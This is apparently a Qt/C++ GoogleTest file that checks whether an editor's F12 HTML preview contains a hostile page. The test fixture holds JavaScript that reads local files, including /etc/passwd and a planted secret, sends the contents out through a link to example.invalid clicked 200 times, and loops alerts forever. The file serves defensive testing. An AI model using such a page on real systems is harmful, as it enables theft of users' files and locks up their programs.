#include "app/core/mdlProgram.h"
#include "platform/windows/WindowTable.h"

#include "tests/FakeOpener.h"
#include "tests/ProgramCopies.h"
#include "tests/ProgramDriver.h"
#include "tests/ProgramFolder.h"

#include <gtest/gtest.h>

namespace windows = platform::windows;

namespace {

// A page that reads the user's files by every address it knows, by XMLHttpRequest and fetch, hands what it
// got to the browser in the address of a link that it clicks 200 times, shows what it got, and then asks
// for ever. It does all of it by itself, at its load.
QByteArray HostilePage(const QString &secret)
{
    return "<html><body><a id=out href=\"http://example.invalid/\">out</a><script>\n"
           "const secret = '" + secret.toUtf8() + "';\n"
           "const addresses = ['file://' + secret, '../private/secret.txt', 'based:' + secret, 'based:/etc/passwd'];\n"
           "const got = addresses.map((u) => { try { const x = new XMLHttpRequest(); x.open('GET', u, false); "
           "x.send(); return x.responseText; } catch (e) { return '-'; } });\n"
           "Promise.all(addresses.map((u) => fetch(u).then((r) => r.text(), () => '-'))).then((fetched) => {\n"
           "  got.push(...fetched);\n"
           "  const out = document.getElementById('out');\n"
           "  out.href = 'http://example.invalid/?' + encodeURIComponent(got.join('|'));\n"
           "  for (let i = 0; i < 200; ++i) out.click();\n"
           "  alert('got ' + got.join('|'));\n"
           "  for (;;) alert('again');\n"
           "});\n"
           "</script></body></html>";
}

// The page previewed with F12 in a real copy of the program, nobody touching the mouse: it reads nothing,
// the desktop's opener never starts, its messages name the document, and after a few the user says no
// more with Escape; the program then goes back to the editor and closes while the page still runs.
TEST(HostilePreview, ReadsNothingOpensNothingAndLeavesTheProgramToTheUser)
{
    ProgramFolder folder;
    folder.root.write("setting.ini", "[start_program]\r\nfile_creat=False\r\n");
    const QString secret = folder.root.write("private/secret.txt", "s3cr3t");
    const QString page = folder.root.write("site/page.html", HostilePage(secret));
    FakeOpener opener(0);
    QProcessEnvironment environment = folder.environment();
    environment.insert(QStringLiteral("PATH"), opener.searchPath());
    environment.remove(QStringLiteral("BROWSER"));
    environment.remove(QStringLiteral("DEFAULT_BROWSER"));
    ProgramDriver user(folder.path(".driver"));
    user.AddTo(environment);
    QProcess copy;
    folder.start(copy, {page}, environment);
    const ScopedEnvironment table = folder.useWindowTable();
    const windows::Handle window = WaitForCopyTitle(copy, QStringLiteral("page.html - Marrowin Vellicor"));
    ASSERT_NE(window, 0) << "the program did not start";

    ASSERT_TRUE(user.Key("F12")) << user.problem.toStdString();
    const QString title = QStringLiteral("Сообщение страницы page.html");
    QList<ProgramDriver::Box> boxes = user.WaitForBoxes(30000);
    ASSERT_EQ(boxes.size(), 1) << "the page showed nothing: " << user.problem.toStdString();
    EXPECT_EQ(boxes[0].title, title);
    EXPECT_EQ(boxes[0].text, "got -|-|-|-|-|-|-|-") << "what the page read";
    EXPECT_EQ(boxes[0].buttons, QStringList{"ОК"});

    QStringList asked;
    for (int shown = 0; shown < 10 && boxes.size() == 1 && boxes[0].title == title; ++shown) {
        asked.append(boxes[0].text);
        ASSERT_TRUE(user.Click(QStringLiteral("ОК"))) << user.problem.toStdString();
        boxes = user.WaitForBoxes(30000);
    }
    EXPECT_EQ(asked, (QStringList{"got -|-|-|-|-|-|-|-", "again", "again"}));
    ASSERT_EQ(boxes.size(), 1) << user.problem.toStdString();
    EXPECT_EQ(boxes[0].title, QStringLiteral("Сообщения страницы page.html"));
    EXPECT_EQ(boxes[0].buttons, (QStringList{"Да", "Нет"}));
    ASSERT_TRUE(user.Key("Escape")) << user.problem.toStdString();
    const std::optional<QList<ProgramDriver::Box>> after = user.Boxes();
    ASSERT_TRUE(after) << user.problem.toStdString();
    EXPECT_TRUE(after->isEmpty()) << "the page asked again: " << after->value(0).text.toStdString();

    // The page still runs its loop; the program is the user's.
    ASSERT_TRUE(user.Key("F12")) << user.problem.toStdString();
    const std::optional<ProgramDriver::Focus> focus = user.FocusNow();
    ASSERT_TRUE(focus) << user.problem.toStdString();
    EXPECT_EQ(focus->widget, QStringLiteral("QsciScintilla")) << "F12 went back to the editor";
    EXPECT_TRUE(opener.WaitForOpened(0).isEmpty()) << "the page's clicks reached the desktop";

    ASSERT_TRUE(windows::SendMessage(window, mdlProgram::WM_CLOSE, 0, 0));
    ASSERT_TRUE(Ended(copy)) << "the program did not end";
    EXPECT_EQ(copy.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(copy.exitCode(), 0);
    EXPECT_TRUE(opener.WaitForOpened(0).isEmpty());
    EndProcess(copy);
}

} // namespace
